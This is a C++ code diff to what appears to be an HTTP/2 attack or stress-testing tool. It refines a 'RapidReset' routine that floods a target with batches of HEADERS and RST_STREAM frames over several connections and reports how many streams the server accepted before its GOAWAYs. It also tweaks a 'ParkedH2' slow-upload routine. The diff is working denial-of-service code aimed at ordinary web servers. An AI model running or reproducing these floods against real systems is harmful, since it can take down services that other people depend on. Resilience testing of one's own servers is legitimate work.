@@ -687,6 +687,11 @@ class H2 {
   std::uint32_t NextStream() {
     const std::uint32_t s = next_stream_;
     next_stream_ += 2;
+    return s;
+  }
+  // A stream that sends a body: its window is kept.
+  std::uint32_t NextUpload() {
+    const std::uint32_t s = NextStream();
     windows_[s] = initial_window_;
     return s;
   }
@@ -731,6 +736,8 @@ class H2 {
 
   // What the server did.
   [[nodiscard]] bool Goaway() const { return goaway_; }
+  // The last stream the server took, as its GOAWAY says.
+  [[nodiscard]] std::uint32_t LastStream() const { return last_stream_; }
   [[nodiscard]] int Resets() const { return resets_; }
   [[nodiscard]] int Answers() const { return answers_; }
   [[nodiscard]] std::string Statuses() const {
@@ -784,6 +791,7 @@ class H2 {
         break;
       case kGoaway:
         goaway_ = true;
+        if (payload.size() >= 4) last_stream_ = Get32(payload, 0) & 0x7fffffffU;
         break;
       case kRstStream:
         ++resets_;
@@ -820,6 +828,7 @@ class H2 {
   std::set<std::uint32_t> answered_;
   std::map<int, int> statuses_;
   bool goaway_ = false;
+  std::uint32_t last_stream_ = 0;
   int resets_ = 0;
   int answers_ = 0;
 };
@@ -969,7 +978,7 @@ std::string ParkedH2(const AttackContext& c) {
   std::vector<std::uint32_t> streams;
   std::string heads;
   for (int i = 0; i < kParked; ++i) {
-    streams.push_back(h.NextStream());
+    streams.push_back(h.NextUpload());
     heads += HeaderFrames(streams.back(), RequestBlock(true, c.target.post_path, kAnnounced), false,
                           h.MaxFrame());
   }
@@ -1122,7 +1131,7 @@ constexpr int kResetBatch = 100;
 // HEADERS then RST_STREAM, again and again, on several connections; a new
 // connection when the server sends GOAWAY or closes.
 std::string RapidReset(const AttackContext& c) {
-  std::atomic<long> streams{0}, connections{0}, answers{0};
+  std::atomic<long> written{0}, taken{0}, connections{0}, answers{0};
   const auto until = Clock::now() + kResetTime;
   std::string cancel;
   Put32(cancel, kCancel);
@@ -1135,6 +1144,7 @@ std::string RapidReset(const AttackContext& c) {
         continue;
       }
       const std::string block = RequestBlock(false, c.target.block_path);
+      long mine = 0;
       while (Clock::now() < until && !c.gone && !h.Goaway()) {
         std::string batch;
         for (int i = 0; i < kResetBatch; ++i) {
@@ -1142,19 +1152,26 @@ std::string RapidReset(const AttackContext& c) {
           batch += HeaderFrames(s, block, true, h.MaxFrame());
           batch += Frame(kRstStream, 0, s, cancel);
         }
-        if (!h.Send(batch, Clock::now() + 2s) || !h.Pump(0ms)) break;
-        streams += kResetBatch;
+        if (!h.Send(batch, Clock::now() + 2s)) break;
+        mine += kResetBatch;
+        if (!h.Pump(0ms)) break;
       }
+      // Past its GOAWAY's last stream the server took none.
+      (void)h.Pump(0ms);
+      written += mine;
+      taken += h.Goaway() ? std::min<long>(mine, (h.LastStream() + 1) / 2) : mine;
       answers += h.Answers();
     }
   });
-  char out[200];
-  std::snprintf(out, sizeof out,
-                "%ld streams opened and reset on %ld connections (%d at a time) in %.0f s to %s; "
-                "%ld answered before their reset",
-                streams.load(), connections.load(), kResetters,
-                std::chrono::duration<double>(kResetTime).count(), c.target.block_path.c_str(),
-                answers.load());
+  char out[300];
+  std::snprintf(
+      out, sizeof out,
+      "%ld streams written (HEADERS, RST_STREAM) on %ld connections (%d at a time) in %.0f s "
+      "to %s, %ld of them taken by the server before its GOAWAYs; %ld answered before "
+      "their reset",
+      written.load(), connections.load(), kResetters,
+      std::chrono::duration<double>(kResetTime).count(), c.target.block_path.c_str(), taken.load(),
+      answers.load());
   return out;
 }
 
